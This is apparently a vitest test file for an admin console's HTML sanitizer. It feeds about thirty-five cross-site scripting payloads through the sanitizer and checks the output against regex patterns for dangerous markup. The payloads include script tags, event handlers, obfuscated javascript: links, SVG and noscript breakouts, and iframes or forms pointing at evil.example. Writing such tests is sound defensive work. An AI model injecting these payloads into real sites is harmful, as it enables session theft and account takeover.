import { describe, expect, it } from 'vitest'
import { htmlText, sanitizeHtml } from '../../src/domain/html'

// What an attacker might save through the console's editor; none of it may reach a driver's screen.
const PAYLOADS: [string, string][] = [
  ['a script element', '<p>通知</p><script>alert(document.cookie)</script>'],
  ['a script with a source', '<script src="https://evil.example/x.js"></script>'],
  ['an onerror handler', '<img src="https://example.com/a.png" onerror="alert(1)">'],
  ['an onclick handler', '<p onclick="alert(1)">点我</p>'],
  ['an onload handler on the body', '<body onload="alert(1)">正文</body>'],
  ['a handler in upper case', '<a href="https://example.com" ONMOUSEOVER="alert(1)">x</a>'],
  ['a javascript: link', '<a href="javascript:alert(1)">查看</a>'],
  ['a javascript: link in mixed case with spaces', '<a href=" JaVaScRiPt:alert(1)">查看</a>'],
  ['a javascript: link hidden by entities', '<a href="jav&#x61;script:alert(1)">查看</a>'],
  ['a javascript: link split by a tab entity', '<a href="jav&#x09;ascript:alert(1)">查看</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">查看</a>'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">查看</a>'],
  ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['a protocol-relative picture', '<img src="//evil.example/a.png">'],
  ['an SVG with a script', '<svg><script>alert(1)</script></svg>'],
  ['an SVG with onload', '<svg onload="alert(1)"><circle r="10"/></svg>'],
  ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['a MathML link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['a style expression', '<p style="width: expression(alert(1))">宽</p>'],
  ['a style with a javascript: url', '<p style="background:url(javascript:alert(1))">背景</p>'],
  ['a style element', '<style>body{background:url("javascript:alert(1)")}</style>'],
  ['an iframe', '<iframe src="https://evil.example"></iframe>'],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['an object', '<object data="https://evil.example/x.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/x.swf">'],
  ['a form with an action', '<form action="https://evil.example"><input name="p"><button>提交</button></form>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['a base element', '<base href="https://evil.example/">'],
  ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a template', '<template><script>alert(1)</script></template>'],
  ['a broken tag that closes a script', '<<script>alert(1);//<</script>'],
  ['a comment that hides a script', '<!--<script>alert(1)</script>-->'],
  ['an image tag with a srcset', '<img srcset="javascript:alert(1)">'],
  ['a formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
]

// What must never be left in the kept HTML.
const DANGEROUS = [/<script/i, /\son[a-z]+\s*=/i, /javascript:/i, /vbscript:/i, /data:/i, /<svg/i, /<math/i, /style\s*=/i, /<style/i, /expression\(/i,
  /<iframe/i, /<object/i, /<embed/i, /<form/i, /<meta/i, /<base/i, /<link/i, /srcset/i, /formaction/i, /src="\/\//i]

describe('the allow-list for what operators write', () => {
  it.each(PAYLOADS)('keeps nothing of %s', (_, payload) => {
    const kept = sanitizeHtml(payload)
    for (const pattern of DANGEROUS) expect(kept, `${pattern} in ${kept}`).not.toMatch(pattern)
  })

  it.each([
    ['paragraphs and line breaks', '<p>第一段</p><p>第二段<br />换行</p>'],
    ['bold, italic, underline and struck text', '<p><strong>粗</strong><em>斜</em><u>下划线</u><s>删除</s></p>'],
    ['headings', '<h2>标题</h2><h3>小标题</h3>'],
    ['lists', '<ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol>'],
    ['a quote and code', '<blockquote>引用</blockquote><pre><code>code</code></pre>'],
    ['a picture on the web and one of this server', '<img src="https://example.com/a.png" alt="图" /><img src="/admin/sys/common/static/2027/01/a.png" />'],
  ])('keeps ordinary formatting: %s', (_, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it.each([
    ['https', '<a href="https://example.com/help">帮助</a>'],
    ['mail', '<a href="mailto:service@example.com">邮件</a>'],
    ['phone', '<a href="tel:4008006688">电话</a>'],
  ])('keeps a %s link, opened without handing over the page', (_, html) => {
    expect(sanitizeHtml(html)).toBe(html.replace('">', '" rel="noopener noreferrer">'))
  })

  it('keeps the text of an element it drops, and none of a script\'s', () => {
    expect(sanitizeHtml('<div><font color="red">红字</font></div><script>steal()</script>')).toBe('红字')
    expect(htmlText('<p>一</p><script>steal()</script><p>二</p>')).toBe('一二')
  })
})
